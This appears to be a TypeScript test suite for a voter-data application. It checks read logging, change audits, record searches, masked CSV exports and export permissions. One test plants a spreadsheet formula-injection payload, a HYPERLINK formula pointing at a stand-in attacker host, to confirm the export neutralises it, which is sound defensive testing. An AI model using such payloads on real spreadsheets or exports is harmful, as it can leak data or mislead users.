import { readCsv } from './support/read-csv.js';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { addVoter, makeBooth, makeFieldWorker, voterIds } from './support/builders.js';
import { fromConsole, makeStaff, officeSession, type OfficeCaller } from './support/office.js';
import { startTestApp, type TestContext } from './support/test-app.js';

let t: TestContext;
let booth: { boothId: number; wardId: number };
let worker: Awaited<ReturnType<typeof makeFieldWorker>>;
let admin: Awaited<ReturnType<typeof makeFieldWorker>>;
let exporter: { id: number; caller: OfficeCaller };
let plainManager: { id: number; caller: OfficeCaller };
/**
 * Differs from the address the console requests use, so a record shows which side it came from.
 */
const PHONE_ADDRESS = '203.0.113.25';
const MOBILE = '9876543245';

beforeAll(async () => {
  t = await startTestApp();
  booth = await makeBooth(t.db, 6);
  worker = await makeFieldWorker(t.db, 'booth', booth);
  admin = await makeFieldWorker(t.db, 'admin', null);
  // Both staff members are managers and differ only in the export flag, so a refusal can't come
  // from the role. The flag is set in the database before the session is opened.
  const staffWith = async (mayExport: boolean) => {
    const staff = await makeStaff(t.db, 'manager');
    await t.db
      .updateTable('office_staff')
      .set({ may_export: mayExport })
      .where('id', '=', staff.id)
      .execute();
    return { id: staff.id, caller: await officeSession(t, staff.id) };
  };
  exporter = await staffWith(true);
  plainManager = await staffWith(false);
});
afterAll(() => t.close());

/**
 * Sends a request as a field worker's phone, with the token in a header. The voter count is the
 * one endpoint here called with GET.
 */
const fromPhone = (url: string, token: string, payload?: object) =>
  t.app.inject({
    method: url === 'voterscount' ? 'GET' : 'POST',
    url: `/api/v1/${url}`,
    headers: { token },
    remoteAddress: PHONE_ADDRESS,
    ...(payload ? { payload } : {}),
  });

const office = (caller: OfficeCaller, method: 'GET' | 'POST' | 'PATCH', url: string, payload?: object) =>
  t.app.inject(
    fromConsole(caller, {
      method,
      url: `/api/v1/office${url}`,
      remoteAddress: '198.51.100.4',
      ...(payload ? { payload } : {}),
    }),
  );

/**
 * The highest id is the last row written; times can't tell rows apart while the test clock stands
 * still.
 */
const latestRead = () =>
  t.db.selectFrom('voter_read').selectAll().orderBy('id', 'desc').limit(1).executeTakeFirst();
/**
 * A database count can arrive as a string or a bigint, so it is turned into a number before being
 * compared.
 */
const readCount = async () =>
  Number(
    (
      await t.db
        .selectFrom('voter_read')
        .select((eb) => eb.fn.countAll().as('n'))
        .executeTakeFirstOrThrow()
    ).n,
  );

describe('the data-access record', () => {
  // Each body is a function, so a fresh object is built for the request and again for the
  // comparison. Empty strings are kept on purpose: the record must hold the filters as they were
  // sent, offset '' included.
  const lists: [
    string,
    'booth' | 'admin',
    () => object,
    (reply: { data?: unknown; message?: unknown }) => number[],
  ][] = [
    ['voterlist', 'booth', () => ({ limit: '3', offset: '0', keyword: '', gender_type: '' }), listIds],
    ['voterlist', 'admin', () => ({ limit: '4', offset: '', statusType: 'positive' }), listIds],
    ['youthvoters', 'booth', () => ({ limit: '10' }), listIds],
    ['voterslnolist', 'booth', () => ({}), listIds],
  ];
  // A function declaration, so it is hoisted and the table above can name it before this point.
  function listIds(reply: { data?: unknown }) {
    return (reply.data as { id: number }[]).map((voter) => voter.id);
  }

  it.each(lists)(
    'records a %s read by a %s worker: who, which list, its voters, from where',
    async (path, kind, body) => {
      const reader = kind === 'booth' ? worker : admin;
      const reply = await fromPhone(path, reader.token, body());
      expect(reply.statusCode).toBe(200);
      // The ids come from the reply itself, so the record must list the voters that were really
      // sent, in the same order.
      const sent = listIds(reply.json());
      const read = await latestRead();
      expect(read).toMatchObject({
        field_worker_id: reader.id,
        staff_id: null,
        endpoint: `/${path}`,
        booth_id: kind === 'booth' ? booth.boothId : null,
        filters: body(),
        voter_ids: sent,
        row_count: sent.length,
        address: PHONE_ADDRESS,
      });
      expect(new Date(read!.at)).toEqual(t.clock.now());
    },
  );

  it('keeps of a list body only the filters a list knows', async () => {
    const body = { limit: '3', keyword: 'a', assembly: 195, note: 'x\u0000y', nested: { deep: [1] } };
    expect((await fromPhone('voterlist', worker.token, body)).statusCode).toBe(200);
    expect((await latestRead())?.filters).toEqual({ limit: '3', keyword: 'a' });
  });

  it('records the voter a details call opened, and nothing for a refused one', async () => {
    // The id travels as text but is recorded as a number.
    const [id] = await voterIds(t.db, booth.boothId);
    expect((await fromPhone('getvoter', worker.token, { id: String(id) })).statusCode).toBe(200);
    expect(await latestRead()).toMatchObject({ endpoint: '/getvoter', voter_ids: [id], row_count: 1 });

    // Two calls that must add no row: a voter of another booth, answered with 404 as if it didn't
    // exist, and the voter count, which succeeds but opens no voter.
    const before = await readCount();
    const other = await makeBooth(t.db, 1);
    const [outside] = await voterIds(t.db, other.boothId);
    expect((await fromPhone('getvoter', worker.token, { id: String(outside) })).statusCode).toBe(404);
    expect((await fromPhone('voterscount', worker.token)).statusCode).toBe(200);
    expect(await readCount()).toBe(before);
  });
});

describe('the audit record of voter changes', () => {
  it('keeps the client address of a mark and of an edit, in their transaction', async () => {
    const id = await addVoter(t.db, booth.boothId, { contact_no: MOBILE });
    expect((await fromPhone('updatevotestatus', worker.token, { id, vote_status: 1 })).statusCode).toBe(200);
    // The code has to be requested first, because the edit below sends back the last one the test
    // SMS sender holds for this number.
    const sent = await fromPhone('sendotp', worker.token, { id: String(id), mobile: MOBILE });
    expect(sent.statusCode).toBe(200);
    const saved = await fromPhone('updatevoter', worker.token, {
      id: String(id),
      ContactNo: MOBILE,
      caste: '2',
      email_id: '',
      otp: Number(t.sms.lastCode(MOBILE)),
    });
    expect(saved.json()).toMatchObject({ status: 1 });
    const rows = await t.db
      .selectFrom('voter_audit')
      .select(['action', 'address'])
      .where('voter_id', '=', id)
      .orderBy('id')
      .execute();
    expect(rows).toEqual([
      { action: 'mark', address: PHONE_ADDRESS },
      { action: 'edit', address: PHONE_ADDRESS },
    ]);
  });
});

describe('searching the records', () => {
  let voters: number[] = [];
  let other: { boothId: number; wardId: number };
  let otherNumber = 0;
  let otherWorker: Awaited<ReturnType<typeof makeFieldWorker>>;

  // Starts from a booth without voters and adds two, so the booth filter finds only the three
  // changes inserted here. The console filters by the booth's number, not its id, so the number is
  // looked up.
  beforeAll(async () => {
    other = await makeBooth(t.db, 0);
    otherNumber = (
      await t.db
        .selectFrom('booth')
        .select('number')
        .where('id', '=', other.boothId)
        .executeTakeFirstOrThrow()
    ).number;
    otherWorker = await makeFieldWorker(t.db, 'booth', other);
    voters = [
      await addVoter(t.db, other.boothId, { name_first_en: 'Kannan Search', id_card_no: 'SRC0000001' }),
      await addVoter(t.db, other.boothId, { name_first_en: 'Lakshmi Search', id_card_no: 'SRC0000002' }),
    ];
    // Takes single digits only, as the zero before the day is fixed: day(3) is the third of the
    // month at 08:00 UTC.
    const day = (d: number) => new Date(`2026-11-0${d}T08:00:00Z`);
    await t.db
      .insertInto('voter_audit')
      .values(
        [
          [voters[0]!, 'mark', day(1)],
          [voters[1]!, 'edit', day(2)],
          [voters[1]!, 'mark', day(3)],
        ].map(([voter, action, at]) => ({
          voter_id: voter as number,
          field_worker_id: otherWorker.id,
          action: action as 'edit' | 'mark',
          at: at as Date,
          old_values: JSON.stringify({ vote_status: 0 }),
          new_values: JSON.stringify({ vote_status: 1 }),
          address: '192.0.2.1',
        })),
      )
      .execute();
  });

  // Turns each change into one line of name, action and day, so a case can compare contents and
  // order together. The total must equal the rows returned, so it suits only queries whose result
  // fits on one page.
  const changes = async (query: string) => {
    const reply = await office(exporter.caller, 'GET', `/records/voter-changes?${query}`);
    expect(reply.statusCode, reply.body).toBe(200);
    const body = reply.json() as {
      total: number;
      changes: { voterName: string; action: string; at: string }[];
    };
    expect(body.total).toBe(body.changes.length);
    return body.changes.map((change) => `${change.voterName} ${change.action} ${change.at.slice(0, 10)}`);
  };

  // The queries are functions because the table is built before the hook has set the booth number
  // and the worker. Results run newest first.
  it.each([
    [
      'a booth',
      () => `booth=${otherNumber}`,
      ['Lakshmi Search mark 2026-11-03', 'Lakshmi Search edit 2026-11-02', 'Kannan Search mark 2026-11-01'],
    ],
    [
      'a field worker',
      () => `who=${otherWorker.username}&booth=${otherNumber}`,
      ['Lakshmi Search mark 2026-11-03', 'Lakshmi Search edit 2026-11-02', 'Kannan Search mark 2026-11-01'],
    ],
    ['a voter by identity card', () => `voter=src0000001`, ['Kannan Search mark 2026-11-01']],
    [
      'a voter by name',
      () => `voter=lakshmi&booth=${otherNumber}`,
      ['Lakshmi Search mark 2026-11-03', 'Lakshmi Search edit 2026-11-02'],
    ],
    ['an action', () => `action=edit&booth=${otherNumber}`, ['Lakshmi Search edit 2026-11-02']],
    [
      'a date range, its end left out',
      () => `booth=${otherNumber}&from=2026-11-02T00:00:00Z&to=2026-11-03T08:00:00Z`,
      ['Lakshmi Search edit 2026-11-02'],
    ],
  ])('finds the changes of %s', async (_case, query, expected) => {
    expect(await changes(query())).toEqual(expected);
  });

  // Skipping two of three changes leaves just the oldest on the page, while the total still counts
  // all three.
  it('pages the changes and counts them all', async () => {
    const reply = await office(
      exporter.caller,
      'GET',
      `/records/voter-changes?booth=${otherNumber}&limit=2&offset=2`,
    );
    expect(reply.json()).toMatchObject({ total: 3, changes: [{ voterName: 'Kannan Search' }] });
  });

  it('finds the reads of a voter, of a reader and of a kind', async () => {
    // A limit of one sends only the first voter, so the list read belongs to Kannan and the
    // details read to Lakshmi. The searches below tell the two voters apart by that.
    await fromPhone('voterlist', otherWorker.token, { limit: '1' });
    await fromPhone('getvoter', otherWorker.token, { id: String(voters[1]) });
    const reads = async (query: string) => {
      const reply = await office(exporter.caller, 'GET', `/records/voter-reads?${query}`);
      expect(reply.statusCode, reply.body).toBe(200);
      return (reply.json() as { reads: { endpoint: string; voterIds: number[]; reader: string }[] }).reads;
    };
    // The voter filter takes an identity card number here and a plain voter id on the next line.
    expect((await reads(`voter=SRC0000002`)).map((read) => read.endpoint)).toEqual(['/getvoter']);
    expect((await reads(`voter=${voters[0]}`)).map((read) => read.endpoint)).toEqual(['/voterlist']);
    expect((await reads(`who=${otherWorker.username}`)).map((read) => read.endpoint)).toEqual([
      '/getvoter',
      '/voterlist',
    ]);
    const details = await reads(`endpoint=/getvoter&booth=${otherNumber}`);
    expect(details).toEqual([
      expect.objectContaining({ reader: otherWorker.username, voterIds: [voters[1]] }),
    ]);
  });

  it('refuses a malformed filter with a 400', async () => {
    // In turn: a word for a date, letters in a number, a page that is too large and an action that
    // doesn't exist.
    for (const query of ['from=yesterday', 'booth=12a', 'limit=500', 'action=delete']) {
      expect((await office(exporter.caller, 'GET', `/records/voter-changes?${query}`)).statusCode).toBe(400);
    }
  });
});

describe('exports, masking and reveals', () => {
  let changeId = '';
  let voter = 0;
  // A spreadsheet takes a cell that starts with = or @ as a formula. The voter's name and card
  // number below are such texts, so the export has to write them as plain text.
  const HOSTILE = '=HYPERLINK("http://attacker.example/?leak","Click")';

  beforeAll(async () => {
    voter = await addVoter(t.db, booth.boothId, { name_first_en: HOSTILE, id_card_no: '@SUM(A1)' });
    const row = await t.db
      .insertInto('voter_audit')
      .values({
        voter_id: voter,
        field_worker_id: worker.id,
        action: 'edit',
        at: t.clock.now(),
        old_values: JSON.stringify({ alternative_contact: '', caste_id: 1 }),
        new_values: JSON.stringify({ alternative_contact: MOBILE, caste_id: 2, statustype: 1 }),
        address: PHONE_ADDRESS,
      })
      .returning('id')
      .executeTakeFirstOrThrow();
    changeId = String(row.id);
    await t.db
      .insertInto('voter_consent')
      .values({
        voter_id: voter,
        action: 'given',
        at: t.clock.now(),
        purposes: ['party_contact'],
        mobile: MOBILE,
        field_worker_id: worker.id,
        audit_id: changeId,
      })
      .execute();
  });

  const hostileRow = (csv: string) => {
    const rows = readCsv(csv);
    return { header: rows[0]!, row: rows.find((cells) => cells.includes(`'${HOSTILE}`)) };
  };

  it('shows the console the change with its phone number masked', async () => {
    const reply = await office(exporter.caller, 'GET', `/records/voter-changes?voter=${voter}`);
    const [change] = reply.json().changes;
    // The name is shown here as stored; the apostrophe belongs to the CSV only.
    expect(change).toMatchObject({ voterName: HOSTILE, hasPhone: true, address: PHONE_ADDRESS });
    // The mask keeps the first two and the last two digits: 9876543245 becomes 98••••••45. An
    // empty old value is shown as a dash.
    expect(change.changes[0]).toEqual({ field: 'Phone', before: '—', after: '98••••••45' });
    expect(reply.body).not.toContain(MOBILE);
  });

  it('exports the changes masked and inert, and records the export with its voters', async () => {
    const reply = await office(exporter.caller, 'GET', `/records/voter-changes.csv?voter=${voter}`);
    expect(reply.statusCode).toBe(200);
    expect(reply.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(reply.headers['content-disposition']).toMatch(
      /^attachment; filename="voter-changes-[0-9T-]+\.csv"$/,
    );
    expect(reply.body).not.toContain(MOBILE);
    const { header, row } = hostileRow(reply.body);
    expect(row).toBeDefined();
    expect(row![header.indexOf('Identity card')]).toBe(`'@SUM(A1)`);
    expect(row![header.indexOf('Changes')]).toMatch(
      /^Phone: — → 98••••••45; Caste: .+ → .+; Leaning: — → Positive$/,
    );
    expect(row![header.indexOf('Consent')]).toBe(
      "to keep your details for the party's contact with voters (code to 98••••••45)",
    );
    expect(await latestRead()).toMatchObject({
      staff_id: exporter.id,
      field_worker_id: null,
      endpoint: '/office/records/voter-changes.csv',
      filters: { voter: String(voter), phones: 'masked' },
      voter_ids: [voter],
      row_count: 1,
      address: '198.51.100.4',
    });
  });

  it('exports the numbers in full only when asked, and records that', async () => {
    const reply = await office(
      exporter.caller,
      'GET',
      `/records/voter-changes.csv?voter=${voter}&phones=shown`,
    );
    expect(hostileRow(reply.body).row!.join()).toContain(`Phone: — → ${MOBILE}`);
    expect(hostileRow(reply.body).row!.join()).toContain(`(code to ${MOBILE})`);
    expect(await latestRead()).toMatchObject({ filters: { phones: 'shown' }, voter_ids: [voter] });
  });

  it('exports the reads, inert, and records that export too', async () => {
    await t.db
      .insertInto('voter_read')
      .values({
        at: t.clock.now(),
        staff_id: exporter.id,
        endpoint: '/voterlist',
        filters: JSON.stringify({ keyword: '-2+3' }),
        voter_ids: [voter],
        row_count: 1,
        address: '192.0.2.9',
      })
      .execute();
    const reply = await office(exporter.caller, 'GET', `/records/voter-reads.csv?voter=${voter}`);
    expect(reply.statusCode).toBe(200);
    const rows = readCsv(reply.body);
    expect(rows[0]).toEqual([
      'When (UTC)',
      'Reader',
      'Kind',
      'Endpoint',
      'Booth',
      'Filters',
      'Rows',
      'Voter ids',
      'Address',
    ]);
    expect(rows.some((cells) => cells[5] === 'keyword -2+3')).toBe(true);
    expect(await latestRead()).toMatchObject({
      endpoint: '/office/records/voter-reads.csv',
      staff_id: exporter.id,
      row_count: rows.length - 1,
    });
  });

  // Revealing a single number needs no export permission, as this manager has none yet. The record
  // names the change in its filters, while the endpoint leaves the id out.
  it('reveals a change’s number to a manager and records the reveal', async () => {
    const reply = await office(plainManager.caller, 'POST', `/records/voter-changes/${changeId}/reveal`, {});
    expect(reply.statusCode).toBe(200);
    expect(reply.json().changes[0]).toEqual({ field: 'Phone', before: '—', after: MOBILE });
    expect(await latestRead()).toMatchObject({
      staff_id: plainManager.id,
      endpoint: '/office/records/voter-changes/reveal',
      filters: { change: changeId },
      voter_ids: [voter],
    });
    expect(
      (await office(plainManager.caller, 'POST', '/records/voter-changes/999999/reveal', {})).statusCode,
    ).toBe(404);
  });

  it('refuses an export to a manager without the permission until one grants it', async () => {
    const before = await readCount();
    for (const url of ['/records/voter-changes.csv', '/records/voter-reads.csv']) {
      const refused = await office(plainManager.caller, 'GET', url);
      expect(refused.statusCode).toBe(403);
      expect(refused.json().message).toBe(
        'You may not export voter data; a manager can allow it on the Staff page',
      );
    }
    // Neither refusal may leave a read, since no voter data went out.
    expect(await readCount()).toBe(before);

    // Granted by the other manager through the Staff endpoint. The session opened before the grant
    // sees it at once, with no new sign-in. The permission then stays, so a test that needs this
    // manager without it has to run earlier.
    const granted = await office(exporter.caller, 'PATCH', `/staff/${plainManager.id}`, { mayExport: true });
    expect(granted.json().member).toMatchObject({ mayExport: true });
    const session = await office(plainManager.caller, 'GET', '/session');
    expect(session.json().me).toMatchObject({ mayExport: true });
    expect((await office(plainManager.caller, 'GET', '/records/voter-reads.csv')).statusCode).toBe(200);
  });
});
